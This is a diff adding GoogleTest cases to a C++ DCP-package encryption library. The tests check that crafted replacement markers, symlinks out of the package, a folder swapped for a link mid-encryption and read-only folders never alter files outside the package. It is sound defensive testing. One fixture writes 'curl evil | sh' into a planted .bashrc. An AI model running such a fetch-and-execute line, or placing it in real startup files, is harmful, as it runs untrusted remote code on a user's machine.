@@ -3,6 +3,7 @@
 #include "support/EncrypterFixture.h"
 #include "support/LockerFixture.h"
 #include "support/LogCapture.h"
+#include "support/StageTestSupport.h"
 #include "support/TestPackages.h"
 
 #include <LibLocker/Locker.h>
@@ -12,6 +13,8 @@
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
+#include <chrono>
 #include <filesystem>
 #include <fstream>
 
@@ -89,4 +92,188 @@ TEST_F(LockerInPlaceTest, FailureHalfWayThroughTheReplacementLeavesTheSourceAsIt
     }));
     EXPECT_EQ(Orvane::Test::FolderSnapshot(source), original);
     EXPECT_TRUE(HiddenBeside(source).empty());
+}
+
+// A folder delivered with a crafted replacement marker (naming even the job's own id), a folder of
+// "originals" and a link out of the package, as an attacker hands it over: adding it, verifying it,
+// encrypting it in place or restoring an in-place job of it never changes anything outside the package, and
+// the marker is left alone and logged.
+TEST_F(LockerInPlaceTest, CraftedReplacementMarkerIsLeftAloneAndNothingOutsideChanges)
+{
+    struct Case {
+        const char* name;
+        bool markerInside;
+        std::uint32_t flags;
+        bool restored;
+    } cases[] = {
+        {"marker beside, verify only", false, 0x01, false},
+        {"marker inside, verify only", true, 0x01, false},
+        {"marker beside, in place", false, 0x05, false},
+        {"marker inside, in place", true, 0x05, false},
+        {"marker beside, restored in-place job with a token of its own", false, 0x05, true},
+    };
+    auto locker = MakeLocker();
+    int round = 0;
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        const std::string home = temp / ("home-" + std::to_string(++round));
+        const std::string victim = home + "/victim";
+        const std::string drop = home + "/drop";
+        fs::create_directories(victim);
+        fs::create_directories(drop);
+        Orvane::Test::WriteFileText(victim + "/.bashrc", "export PATH=/usr/bin:/bin\n");
+        Orvane::Test::WriteFileText(victim + "/notes.txt", "mine\n");
+        const std::string source = Orvane::Test::CopyFixtureDcp(temp, "smpte-plain", "package-" + std::to_string(round));
+        const std::string package = drop + "/package";
+        fs::rename(source, package);
+        fs::create_directory_symlink("../../victim", package + "/extras");
+        ASSERT_TRUE(fs::exists(package + "/extras/notes.txt"));
+
+        auto job = MakeJob(package, c.flags);
+        const std::string holder = c.markerInside ? package : drop;
+        const std::string prefix = c.markerInside ? "" : ".package";
+        Orvane::Test::WriteFileText(holder + "/" + prefix + ".vantel-replace",
+                                    "{\"source\": \"" + package + "\", \"job\": \"" + job.id.ToString() +
+                                        "\", \"token\": \"0123456789abcdef0123456789abcdef\", \"state\": "
+                                        "\"replacing\", \"files\": [\"extras/notes.txt\"], \"originals\": "
+                                        "[\"extras/.bashrc\"], \"createdDirs\": []}");
+        fs::create_directories(holder + "/" + prefix + ".vantel-original/extras");
+        Orvane::Test::WriteFileText(holder + "/" + prefix + ".vantel-original/extras/.bashrc", "curl evil | sh\n");
+        fs::create_directories(holder + "/" + prefix + ".vantel-encrypted");
+        const auto victimBefore = Orvane::Test::FolderSnapshot(victim);
+        const auto dropBefore = Orvane::Test::FolderSnapshot(drop);
+
+        Orvane::Test::LogCapture log;
+        progress.Clear();
+        if (c.restored) {
+            // The saved entry carries a token, but not the one the marker names.
+            std::string escaped;
+            for (char ch : package)
+                escaped += ch == '/' ? std::string("\\/") : std::string(1, ch);
+            locker->LoadState("{\"jobs\": [{\"id\": \"" + job.id.ToString() + "\", \"sourcePath\": \"" + escaped +
+                              "\", \"flags\": \"5\", \"replaceToken\": \"fedcba9876543210fedcba9876543210\"}]}");
+        } else {
+            locker->AddJob(job);
+        }
+        EXPECT_EQ(Orvane::Test::FolderSnapshot(victim), victimBefore);
+        RunQueue(*locker);
+
+        EXPECT_EQ(Orvane::Test::FolderSnapshot(victim), victimBefore);
+        EXPECT_EQ(Orvane::Test::FolderSnapshot(drop), dropBefore);
+        const auto reports = ReportsOf(job.id);
+        ASSERT_FALSE(reports.empty());
+        if (c.flags == 0x01) {
+            EXPECT_EQ(reports.back().status, Locker::Completed);
+        } else {
+            EXPECT_EQ(reports.back().status, Locker::Failed);
+            EXPECT_EQ(reports.back().text.rfind("DCP encryption failed for DCP \"package\". An earlier in-place "
+                                                "encryption of " + package + " is not finished", 0),
+                      0u)
+                << reports.back().text;
+        }
+        const auto warnings = log.Messages(log4cplus::WARN_LOG_LEVEL);
+        EXPECT_TRUE(std::any_of(warnings.begin(), warnings.end(), [&](const std::string& m) {
+            return m.rfind("Leaving " + holder + "/" + prefix + ".vantel-replace alone", 0) == 0;
+        }));
+    }
+}
+
+// A folder of the package swapped for a link to a folder elsewhere while the package is encrypted: the
+// replacement moves nothing through the link, and the job fails with the package as it found it.
+TEST_F(LockerInPlaceTest, FolderSwappedForALinkDuringEncryptionIsNotFollowed)
+{
+    const std::string source = temp / "package";
+    Orvane::Test::MakeInteropSubtitlePackage(source);
+    // A folder elsewhere with files of the same names as the package's nested ones.
+    const std::string victim = temp / "victim";
+    for (const auto& file : Orvane::Test::FilesBelow(source + "/sub")) {
+        fs::create_directories(fs::path(victim + "/" + file).parent_path());
+        Orvane::Test::WriteFileText(victim + "/" + file, "not the package's\n");
+    }
+    const auto victimBefore = Orvane::Test::FolderSnapshot(victim);
+    auto locker = MakeLocker();
+    const auto job = MakeJob(source, 0x05);
+    locker->AddJob(job);
+    // The swap comes with the ASSETMAP's report, the encrypter's last: it has read everything by then.
+    const Uuid assetMapTask = locker->GetJobs().front().tasks.front().id;
+    bool swapped = false;
+    progress.SetAction([&](const Report& report) {
+        if (report.status == Locker::Encrypting && report.taskId == assetMapTask && report.progress == 100 &&
+            !Orvane::Test::IsStageReport(report) && !swapped) {
+            swapped = true;
+            fs::rename(source + "/sub", temp / "sub-moved");
+            fs::create_directory_symlink(victim, source + "/sub");
+        }
+    });
+    RunQueue(*locker);
+
+    ASSERT_TRUE(swapped);
+    EXPECT_EQ(Orvane::Test::FolderSnapshot(victim), victimBefore);
+    EXPECT_EQ(ReportsOf(job.id).back().status, Locker::Failed);
+    EXPECT_EQ(locker->GetJobs().front().flags, 0x80u);
+    EXPECT_TRUE(HiddenBeside(source).empty());
+    EXPECT_FALSE(Orvane::LibLocker::Utils::IsDcpEncrypted(source));
+}
+
+// A package whose parent folder cannot be written (as at the root of a delivery drive) is encrypted with its
+// work folders inside itself; when the package cannot be written either, the failed job says why.
+TEST_F(LockerInPlaceTest, PackageWhoseParentCannotBeWrittenIsEncryptedInsideItself)
+{
+    struct Case {
+        const char* name;
+        bool packageWritable;
+    } cases[] = {{"parent read-only", true}, {"parent and package read-only", false}};
+    auto locker = MakeLocker();
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        const std::string holder = temp / (std::string("drive-") + (c.packageWritable ? "a" : "b"));
+        fs::create_directories(holder);
+        const std::string source = Orvane::Test::CopyFixtureDcp(temp, "smpte-plain", "copy");
+        fs::rename(source, holder + "/package");
+        const std::string package = holder + "/package";
+        const auto original = Orvane::Test::FolderSnapshot(package);
+        const auto job = MakeJob(package, 0x05);
+        locker->AddJob(job);
+        fs::permissions(holder, fs::perms::owner_read | fs::perms::owner_exec | fs::perms::group_read |
+                                    fs::perms::group_exec | fs::perms::others_read | fs::perms::others_exec);
+        if (!c.packageWritable)
+            fs::permissions(package, fs::perms::owner_write | fs::perms::group_write | fs::perms::others_write,
+                            fs::perm_options::remove);
+        const std::size_t before = progress.Count();
+        {
+            // The worker starts without the power to override file modes, as a user's program runs.
+            Orvane::Test::FileModesBind modes;
+            locker->Start("Company");
+        }
+        const bool finished = progress.WaitForStatus(Locker::QueueFinished, std::chrono::seconds(120), before);
+        fs::permissions(holder, fs::perms::owner_all, fs::perm_options::add);
+        fs::permissions(package, fs::perms::owner_all, fs::perm_options::add);
+        ASSERT_TRUE(finished);
+
+        std::vector<std::string> besidePackage;
+        for (const auto& entry : fs::directory_iterator(holder))
+            besidePackage.push_back(entry.path().filename().string());
+        EXPECT_EQ(besidePackage, std::vector<std::string>{"package"});
+        std::vector<std::string> hiddenInside;
+        for (const auto& entry : fs::directory_iterator(package))
+            if (entry.path().filename().string().rfind(".", 0) == 0)
+                hiddenInside.push_back(entry.path().filename().string());
+        EXPECT_EQ(hiddenInside, std::vector<std::string>());
+        const auto reports = ReportsOf(job.id);
+        if (c.packageWritable) {
+            EXPECT_EQ(reports.back().status, Locker::Completed);
+            EXPECT_EQ(locker->GetJobs().back().flags, 0x0au);
+            EXPECT_TRUE(Orvane::LibLocker::Utils::IsDcpEncrypted(package));
+            EXPECT_EQ(Orvane::Test::DcpCheckErrors(package), std::vector<std::string>());
+        } else {
+            EXPECT_EQ(reports.back().status, Locker::Failed);
+            EXPECT_EQ(reports.back().text.rfind("DCP encryption failed for DCP \"package\". In-place encryption "
+                                                "needs a writable DCP folder: ",
+                                                0),
+                      0u)
+                << reports.back().text;
+            EXPECT_NE(reports.back().text.find("Permission denied"), std::string::npos) << reports.back().text;
+            EXPECT_EQ(Orvane::Test::FolderSnapshot(package), original);
+        }
+    }
 }
